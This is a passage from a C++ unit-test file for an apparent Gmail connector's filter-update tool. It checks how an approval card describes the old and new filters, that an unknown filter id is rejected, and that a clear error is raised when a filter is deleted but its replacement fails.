  // Both rows read old, arrow, new. Stored ids are turned into words: the label's id becomes
  // Receipts, STARRED becomes "star it", and removing INBOX becomes "archive it (skip inbox)".
  EXPECT_EQ(card.preview,
            (PreviewFields{{"Filter ID", old_id},
                           {"Criteria", "from: shop@example.com; has attachment; size: 1000 \u2192 from: shop@example.com"},
                           {"Actions", "apply label(s): Receipts; star it; archive it (skip inbox); forward to: "
                                       "me@x.example \u2192 star it"}}));
  EXPECT_NE(card.details_text.find("which matched from: shop@example.com; has attachment; size: 1000 and did: "
                                   "apply label(s): Receipts; star it"),
            std::string::npos)
      << card.details_text;
  // What is left is the one filter the card described.
  const json filters = gmail_.filters();
  // One filter with the new criteria and action, so the old one is gone and nothing of it was
  // merged into its replacement.
  ASSERT_EQ(filters.size(), 1u);
  EXPECT_EQ(filters[0]["criteria"], (json{{"from", "shop@example.com"}}));
  EXPECT_EQ(filters[0]["action"], (json{{"addLabelIds", {"STARRED"}}}));
}

TEST_F(GmailWritesTest, UpdateFilterRefusesAnUnknownIdAndSaysWhenTheOldFilterIsGone) {
  install(false);
  try {
    // The id is looked up before the card, so nobody is asked to approve a change to a filter that
    // does not exist.
    call("gmail_update_filter", {{"filter_id", "nope"}, {"from_address", "a@example.com"}, {"star", true}});
    ADD_FAILURE() << "no error";
  } catch (const InvalidValueError& error) {
    EXPECT_EQ(public_message(error),
              "gmail_update_filter: there is no Gmail filter with the id 'nope'; gmail_list_filters lists them.");
  }
  EXPECT_EQ(ui_->cards_shown(), 0u);

  const std::string old_id = gmail_.add_filter({{"from", "a@example.com"}}, {{"removeLabelIds", {"UNREAD"}}});
  // Lets the deletion go through and makes the creation after it fail, which is the one moment
  // when the mailbox has neither filter.
  rest_.fail_next("POST", MAILBOX + "/settings/filters", 500, R"({"error":{"code":500,"message":"Backend Error"}})");
  try {
    approved("gmail_update_filter", {{"filter_id", old_id}, {"from_address", "b@example.com"}, {"star", true}});
    ADD_FAILURE() << "no error";
  } catch (const RuntimeError& error) {
    // This failure gets a full public message instead of the generic one, because the person has
    // to act on it. It describes the lost filter in words, with the removal of UNREAD given as
    // "mark as read", so that it can be set up again by hand.
    EXPECT_EQ(public_message(error), "Gmail filter '" + old_id +
                                         "' was deleted, but its replacement could not be created: the mailbox now "
                                         "has neither. The original filter is gone; recreate it. It matched from: "
                                         "a@example.com and did: mark as read.");
  }
  // Confirms that the message is true: the old filter really is gone and no replacement was made.
  EXPECT_TRUE(gmail_.filters().empty());
}

}  // namespace
}  // namespace corvane::connectors
